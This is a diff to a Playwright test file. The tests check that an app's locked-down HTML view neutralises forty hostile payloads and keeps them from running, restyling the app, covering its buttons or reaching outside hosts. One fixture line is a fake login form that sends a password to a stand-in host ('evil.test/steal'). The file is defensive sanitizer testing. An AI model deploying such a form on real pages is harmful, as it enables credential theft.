@@ -1,17 +1,7 @@
-import assert from 'node:assert/strict';
-import type { Locator, Page } from 'playwright-core';
+import type { Locator, Page } from '@playwright/test';
 import { HTML_PAYLOADS } from '../src/test/html_payloads';
 import { checkA11y } from './a11y';
-import {
-  clearPlatformCalls,
-  nav,
-  openApp,
-  platformCalls,
-  screenshot,
-  standIn,
-  systemBack,
-  test,
-} from './harness';
+import { expect, test, type App } from './fixtures';
 
 const ROUTE = '/testHtmlView';
 const FORBIDDEN =
@@ -75,61 +65,64 @@ const appLook = (page: Page) =>
     ];
   });
 
+const launched = async (app: App) =>
+  (await app.platformCalls('launcher', 'launch')).map((c) => c.args[0]);
+
 test('forty hostile payloads in the HTML view: nothing runs, submits or covers the app, links open outside', async ({
+  app,
   page,
   context,
 }) => {
   const outside = await recordOutside(page);
-  await openApp(page, { consented: true });
-  await nav.waitFor(page, '/commonPage');
+  await app.open({ consented: true });
   // Loads the sanitiser once; from then on the view draws in its first render.
-  await nav.push(page, ROUTE, {
+  await app.nav.push(ROUTE, {
     html: '<p>预热</p><img src="http://example.test/p.png"><table><tr><td>格</td></tr></table>',
   });
-  await page.getByText('预热').waitFor();
+  await expect(page.getByText('预热')).toBeVisible();
   await checkA11y(page, 'the HTML view');
   const look = await appLook(page);
-  await nav.back(page);
+  await app.nav.back();
   const startUrl = page.url();
 
   for (const payload of HTML_PAYLOADS) {
     const what = payload.name;
     outside.length = 0;
-    await clearPlatformCalls(page);
-    await nav.push(page, ROUTE, { html: payload.html });
-    await nav.waitFor(page, ROUTE);
+    await app.clearPlatformCalls();
+    await app.nav.push(ROUTE, { html: payload.html });
+    await expect(app).toHaveRoute(ROUTE);
     const screen = page.locator(`[data-route="${ROUTE}"]`);
     const view = screen.getByTestId('html-view');
-    await screen.getByText('下文').waitFor();
-    await page.waitForTimeout(150);
+    await expect(screen.getByText('下文')).toBeVisible();
+    // Time for a picture's or a frame's handlers to run, were any left.
+    await app.settle(150);
 
-    if (payload.text) await view.getByText(payload.text).first().waitFor();
-    assert.equal(await view.locator(FORBIDDEN).count(), 0, `${what}: forbidden elements`);
-    assert.equal(await page.locator('base, meta[http-equiv]').count(), 0, `${what}: base or meta`);
-    assert.deepEqual(await escapes(view), [], `${what}: the view reaches outside itself`);
+    if (payload.text) await expect(view.getByText(payload.text).first(), what).toBeVisible();
+    await expect(view.locator(FORBIDDEN), `${what}: forbidden elements`).toHaveCount(0);
+    await expect(page.locator('base, meta[http-equiv]'), `${what}: base or meta`).toHaveCount(0);
+    expect(await escapes(view), `${what}: the view reaches outside itself`).toEqual([]);
     const back = screen.getByRole('button', { name: '返回' });
-    assert.ok(await reachable(back), `${what}: the back button is covered`);
-    assert.deepEqual(await appLook(page), look, `${what}: the app was restyled`);
+    expect(await reachable(back), `${what}: the back button is covered`).toBe(true);
+    expect(await appLook(page), `${what}: the app was restyled`).toEqual(look);
 
     const links = view.locator('a');
     for (let i = 0; i < (await links.count()); i++) await links.nth(i).click();
-    await page.waitForTimeout(50);
-    const launched = (await platformCalls(page, 'launcher', 'launch')).map((c) => c.args[0]);
-    assert.deepEqual(launched, payload.links ?? [], `${what}: links launched`);
+    await expect.poll(() => launched(app), `${what}: links launched`).toEqual(payload.links ?? []);
+    await app.settle(50);
+    expect(await launched(app), `${what}: links launched`).toEqual(payload.links ?? []);
     const pictures = outside.filter((u) => u.endsWith('.png'));
-    assert.deepEqual(pictures, payload.pictures ?? [], `${what}: pictures fetched`);
-    assert.deepEqual(
+    expect(pictures, `${what}: pictures fetched`).toEqual(payload.pictures ?? []);
+    expect(
       outside.filter((u) => !u.endsWith('.png')),
-      [],
       `${what}: outside requests`,
-    );
-    assert.equal(await page.evaluate(() => (window as WithMarks).__pwned), undefined, what);
-    assert.equal(page.url(), startUrl, `${what}: the page address changed`);
-    assert.equal(context.pages().length, 1, `${what}: another page opened`);
-    assert.deepEqual(await nav.stack(page), ['/commonPage', ROUTE], `${what}: the route stack`);
-    if (payload.name === 'fixed box over the screen') await screenshot(page, 'html-view-fixed-box');
-    await nav.back(page);
-    await nav.waitFor(page, '/commonPage');
+    ).toEqual([]);
+    expect(await page.evaluate(() => (window as WithMarks).__pwned), what).toBeUndefined();
+    expect(page.url(), `${what}: the page address changed`).toBe(startUrl);
+    expect(context.pages(), `${what}: another page opened`).toHaveLength(1);
+    await expect(app, `${what}: the route stack`).toHaveStack(['/commonPage', ROUTE]);
+    if (payload.name === 'fixed box over the screen') await app.screenshot('html-view-fixed-box');
+    await app.nav.back();
+    await expect(app).toHaveRoute('/commonPage');
   }
 });
 
@@ -140,21 +133,25 @@ const HOSTILE =
   '<form action="http://evil.test/steal"><input type="password"><button>提交</button></form>';
 
 test('the article viewer, the update offer and the rules dialog all draw through the locked-down view', async ({
+  app,
   page,
+  standIn,
 }) => {
   await recordOutside(page);
   await standIn.version({ is_update: 1, forced_update: 1, version: '2.0.0', content: HOSTILE });
-  await openApp(page, { consented: true });
+  await app.open({ consented: true });
 
   // The forced update offer: its buttons stay on top of anything in the notes.
-  const offer = page.getByTestId('upload-apk-dialog');
-  await offer.getByText('活动详情').waitFor();
+  const offer = page.getByRole('dialog', { name: '发现新版本:V2.0.0' });
+  await expect(offer.getByText('活动详情')).toBeVisible();
   for (const label of ['暂不更新', '立即更新'])
-    assert.ok(await reachable(offer.getByText(label, { exact: true })), `${label} is covered`);
-  assert.equal(await offer.getByTestId('html-view').locator(FORBIDDEN).count(), 0);
-  await screenshot(page, 'html-view-update-offer');
-  await systemBack(page);
-  await offer.waitFor({ state: 'detached' });
+    expect(await reachable(offer.getByText(label, { exact: true })), `${label} is covered`).toBe(
+      true,
+    );
+  await expect(offer.getByTestId('html-view').locator(FORBIDDEN)).toHaveCount(0);
+  await app.screenshot('html-view-update-offer');
+  await app.systemBack();
+  await expect(offer).toHaveCount(0);
 
   // The article viewer.
   await standIn.force({
@@ -162,35 +159,29 @@ test('the article viewer, the update offer and the rules dialog all draw through
     status: 200,
     body: JSON.stringify({ data: { id: 9, content: HOSTILE } }),
   });
-  await nav.push(page, '/commonPage/articleDetailPage', { articleId: 9, title: '活动规则' });
+  await app.nav.push('/commonPage/articleDetailPage', { articleId: 9, title: '活动规则' });
   const article = page.getByTestId('article-detail-page');
-  await article.getByText('活动详情').waitFor();
-  assert.ok(await reachable(article.getByRole('button', { name: '返回' })), 'back is covered');
-  assert.equal(await article.getByTestId('html-view').locator(FORBIDDEN).count(), 0);
-  await article.getByText('活动详情').click();
-  await page.waitForTimeout(50);
-  assert.deepEqual(
-    (await platformCalls(page, 'launcher', 'launch')).map((c) => c.args[0]),
-    ['https://example.test/rules'],
+  await expect(article.getByText('活动详情')).toBeVisible();
+  expect(await reachable(article.getByRole('button', { name: '返回' })), 'back is covered').toBe(
+    true,
   );
-  assert.equal(await nav.currentRoute(page), '/commonPage/articleDetailPage');
-  await nav.back(page);
+  await expect(article.getByTestId('html-view').locator(FORBIDDEN)).toHaveCount(0);
+  await article.getByText('活动详情').click();
+  await expect.poll(() => launched(app)).toEqual(['https://example.test/rules']);
+  await expect(app).toHaveRoute('/commonPage/articleDetailPage');
+  await app.nav.back();
 
   // The blind-box rules dialog.
-  await clearPlatformCalls(page);
-  await nav.push(page, ROUTE, { html: HOSTILE, rules: true });
-  const rules = page.getByRole('dialog').filter({ hasText: '活动规则' });
-  await rules.getByText('活动详情').waitFor();
-  assert.ok(await reachable(rules.getByAltText('关闭')), 'the close icon is covered');
-  assert.equal(await rules.getByTestId('html-view').locator(FORBIDDEN).count(), 0);
-  await screenshot(page, 'html-view-rules-dialog');
+  await app.clearPlatformCalls();
+  await app.nav.push(ROUTE, { html: HOSTILE, rules: true });
+  const rules = page.getByRole('dialog', { name: '活动规则' });
+  await expect(rules.getByText('活动详情')).toBeVisible();
+  expect(await reachable(rules.getByAltText('关闭')), 'the close icon is covered').toBe(true);
+  await expect(rules.getByTestId('html-view').locator(FORBIDDEN)).toHaveCount(0);
+  await app.screenshot('html-view-rules-dialog');
   await rules.getByText('活动详情').click();
-  await page.waitForTimeout(50);
-  assert.deepEqual(
-    (await platformCalls(page, 'launcher', 'launch')).map((c) => c.args[0]),
-    ['https://example.test/rules'],
-  );
-  await rules.getByAltText('关闭').click();
-  await rules.waitFor({ state: 'detached' });
-  assert.equal(await nav.currentRoute(page), ROUTE);
+  await expect.poll(() => launched(app)).toEqual(['https://example.test/rules']);
+  await app.tap(rules.getByAltText('关闭'));
+  await expect(rules).toHaveCount(0);
+  await expect(app).toHaveRoute(ROUTE);
 });
